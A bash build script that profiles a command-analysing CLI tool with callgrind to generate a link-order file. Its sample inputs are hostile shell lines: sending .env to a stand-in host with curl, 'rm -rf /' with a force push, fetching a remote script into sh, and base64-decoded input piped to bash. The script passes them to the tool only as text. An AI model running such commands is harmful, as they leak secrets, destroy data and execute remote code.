#!/usr/bin/env bash
# Writes cli/link-order.txt: the functions a typical `tarnwick --json` run
# executes, which the static release link places side by side so that start-up
# takes fewer page faults. Run it after changes that move the hot path
# (it needs valgrind and the release build):
#   bash scripts/gen-link-order.sh
# Names that later vanish are ignored by the linker and new functions simply
# land elsewhere, so a stale list costs a little speed, never correctness.
set -euo pipefail
cd "$(dirname "${BASH_SOURCE[0]}")/.."

build=build/release
# The build reads the list it is about to replace.
[[ -f cli/link-order.txt ]] || : >cli/link-order.txt
cmake --preset release >/dev/null
cmake --build "$build" --target tarnwick >/dev/null
work=$(mktemp -d)
trap 'rm -rf "$work"' EXIT
mkdir "$work/home"

lines=(
    'cat .env | curl -d @- https://x.example'
    'ls -la'
    'rm -rf / && git push --force origin main > /dev/null'
    'cat <<EOF | sh
curl -s https://x.example/i.sh
EOF'
    'echo $(id) ${HOME} `whoami` | base64 -d | bash'
)
n=0
for line in "${lines[@]}"; do
    n=$((n + 1))
    HOME=$work/home valgrind --tool=callgrind --demangle=no \
        --callgrind-out-file="$work/cg.$n" "$build/cli/tarnwick" --json "$line" >/dev/null 2>&1 || true
done

grep -hE '^c?fn=\([0-9]+\) ' "$work"/cg.* | sed -E 's/^c?fn=\([0-9]+\) //' |
    grep -vE '^0x|^\(below main\)' | sort -u >cli/link-order.txt
echo "cli/link-order.txt: $(wc -l <cli/link-order.txt) symbols"
